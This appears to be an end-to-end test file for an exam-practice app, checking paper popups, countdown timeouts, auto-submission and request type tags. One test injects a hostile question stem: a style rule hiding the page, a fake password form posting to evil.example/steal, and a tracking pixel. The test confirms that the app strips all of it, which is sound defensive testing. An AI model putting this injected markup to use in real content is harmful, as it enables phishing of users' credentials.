// Predicted and past papers: the open window decided at the tap, the popup of a closed paper, a
// predicted paper that runs out of time and hands itself in once, and past papers asked for by
// their own type tag.
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { useFreshApp, type AppSession } from './harness'
import { answer, answerable, clockShows, paperQuestions, watchSubmissions } from './papers.steps'
import { askService, dialogSays, onPage, pressDialog, recordToasts, slide, toastsSeen, watchPosts } from './steps'

const PAPER = 'pages/zjyt/zjyt-detail'

let app: AppSession | null = null
const launch = useFreshApp()

/** Opens the app at `path` with the clock under the test's control and the paper requests watched. */
async function start(path: string) {
  let types: string[] = []
  let sent: Array<Record<string, string>> = []
  let records: Array<Record<string, string>> = []
  app = await launch({
    signedIn: true,
    path,
    beforeLoad: async (page) => {
      await page.clock.install()
      await recordToasts(page)
      types = watchListTypes(page)
      sent = watchSubmissions(page)
      records = watchPosts(page, '/record')
    },
  })
  return { page: app.page, types, sent, records }
}

/** The `type` of every question-list request the paper screens send. */
function watchListTypes(page: Page): string[] {
  const types: string[] = []
  page.on('request', (req) => {
    if (req.method() === 'POST' && req.url().endsWith('/wx.php/app/kaoshi')) {
      types.push(new URLSearchParams(req.postData() ?? '').get('type') ?? '')
    }
  })
  return types
}

async function tapPaper(page: Page, listPath: string, title: string) {
  const list = await onPage(page, listPath)
  const card = list.locator('.list-ks__item').filter({ hasText: title })
  await card.getByText('去做题').click()
  return list
}

describe('predicted papers', () => {
  it('run out of time: the notice, then exactly one hand-in with the whole 120 minutes', async () => {
    const { page, types, sent, records } = await start('/pages/zjyt/zjyt')
    const list = await tapPaper(page, 'pages/zjyt/zjyt', '综合素质')
    const popup = list.locator('.my-popup')
    await expect.poll(() => popup.locator('.head-title').innerText()).toBe('2026年下半年终极押题卷 <综合素质>')
    expect(await popup.innerText()).toContain('考试题数量:50题')
    expect(await popup.innerText()).toContain('考试时间:120分钟')
    await app!.screenshot('papers-zjyt-popup')
    await popup.getByText('确定').click()

    const paper = await onPage(page, PAPER)
    await expect.poll(() => paper.locator('.my-head .title').innerText()).toBe('2026年下半年终极押题卷 <综合素质>')
    await expect.poll(() => clockShows(paper)).toBeGreaterThan(7200 - 5)
    expect(types).toEqual(['yt'])
    const questions = await paperQuestions(app!, '/kaoshi', { id: '41', type: 'yt' })
    const open = answerable(questions)
    await answer(page, paper, open[0], questions[open[0]], true)
    await answer(page, paper, open[1], questions[open[1]], false)
    await app!.screenshot('papers-zjyt-exam')

    // the student opens the answer card; the clock keeps running behind it
    await paper.locator('[data-handle="card"]').click()
    await page.clock.fastForward('02:00:00')
    await dialogSays(page, '考试时间到了,系统将自动为你提交考卷')
    expect(await clockShows(paper)).toBe(0)
    expect(sent).toHaveLength(0)
    await app!.screenshot('papers-zjyt-timeout')
    await pressDialog(page, '确定')

    await onPage(page, 'pages/score/score')
    await expect.poll(() => toastsSeen(page)).toContain('交卷成功')
    expect(sent).toHaveLength(1)
    expect(sent[0]).toMatchObject({ type: 'yt', ksid: '41', sj: '7200' })
    expect(sent[0]).not.toHaveProperty('subject')
    expect(sent[0].anser.split('|').filter(Boolean)).toHaveLength(2)
    // predicted papers report nothing until they are handed in
    expect(records).toEqual([])
    // and the service recorded it once
    const history = await askService(app!, '/history_score', { type: 'yt' })
    expect(history.data).toEqual([expect.objectContaining({ ksid: 41, sj: 7200 })])
    expect(app!.errors).toEqual([])
  })

  it('draw a stem that tries to take the page over as a question, nothing more', async () => {
    let beacons = 0
    app = await launch({
      signedIn: true,
      path: '/pages/zjyt/zjyt',
      beforeLoad: async (page, context) => {
        // the paper as the stand-in serves it, its first stem carrying an attack on the way
        await page.route('**/wx.php/app/kaoshi', async (route) => {
          const served = await route.fetch()
          const body = (await served.json()) as { data: Array<{ question: string }> }
          body.data[0].question =
            '<p>攻击题干</p><style>.page-frame{display:none}</style>' +
            '<form action="https://evil.example/steal"><input type="password" name="pwd"><button>登录</button></form>' +
            '<img src="https://tracker.example/pixel.gif">'
          await route.fulfill({ response: served, json: body })
        })
        await context.route('https://tracker.example/**', (route) => {
          beacons += 1
          return route.abort()
        })
      },
    })
    const session = app
    const { page } = session
    const list = await tapPaper(page, 'pages/zjyt/zjyt', '综合素质')
    await list.locator('.my-popup').getByText('确定').click()
    const paper = await onPage(page, PAPER)
    await slide(paper, 0).getByText('攻击题干').waitFor()
    await session.screenshot('papers-zjyt-hostile-stem')
    // the app is still there, with no style sheet, form or password box of the stem's
    expect(await paper.isVisible()).toBe(true)
    const stem = slide(paper, 0)
    expect(await stem.locator('style, form, input, button').count()).toBe(0)
    expect(await page.locator('input[type="password"]').count()).toBe(0)
    expect(await stem.locator('img[src*="tracker.example"]').count()).toBe(0)
    expect(beacons).toBe(0)
    expect(session.errors).toEqual([])
  })

  it.each([
    ['closed', '已结束'],
    ['not yet open', '即将开放'],
  ])('a %s paper shows "本套题暂未开放" with its dates only', async (_name, title) => {
    const { page, types } = await start('/pages/zjyt/zjyt')
    const list = await tapPaper(page, 'pages/zjyt/zjyt', title)
    const popup = list.locator('.my-popup')
    await expect.poll(() => popup.locator('.head-title').innerText()).toBe('本套题暂未开放')
    const text = await popup.innerText()
    expect(text).toContain('开放时间:')
    expect(text).toContain('结束时间:')
    expect(text).not.toContain('考试时间:120分钟')
    expect(text).not.toContain('考试题数量')
    await app!.screenshot(`papers-zjyt-${_name.replace(/ /g, '-')}`)
    await popup.getByText('确定').click()
    await expect.poll(() => list.locator('.my-popup').count()).toBe(0)
    // A paper the closed one opened would ask for its questions before the open paper tapped
    // next does: that paper being the only one asked for shows the closed one led nowhere.
    await tapPaper(page, 'pages/zjyt/zjyt', '综合素质')
    await list.locator('.my-popup').getByText('确定').click()
    await slide(await onPage(page, PAPER), 0).waitFor()
    expect(types).toEqual(['yt'])
    expect(app!.errors).toEqual([])
  })
})

describe('past papers', () => {
  it('open from their list on the paper screen, asked for as "zt"', async () => {
    const { page, types } = await start('/pages/lnzt/lnzt')
    const list = await tapPaper(page, 'pages/lnzt/lnzt', '2025年下半年教资笔试真题')
    await list.locator('.my-popup').getByText('确定').click()
    const paper = await onPage(page, PAPER)
    await slide(paper, 0).waitFor()
    await expect.poll(() => clockShows(paper)).toBeGreaterThan(7200 - 5)
    expect(types).toEqual(['zt'])
    expect(app!.errors).toEqual([])
  })

  it('have a screen of their own reached by its route key, 90 minutes, asked for as "yt"', async () => {
    const { page, types } = await start('/pages/lnzt/lnzt-detail?id=8')
    const screen = await onPage(page, 'pages/lnzt/lnzt-detail')
    await slide(screen, 0).waitFor()
    await expect.poll(() => clockShows(screen)).toBeGreaterThan(5400 - 5)
    expect(await screen.locator('.my-head .title').innerText()).toBe('练习详情页')
    expect(types).toEqual(['yt'])
    expect(app!.errors).toEqual([])
  })
})
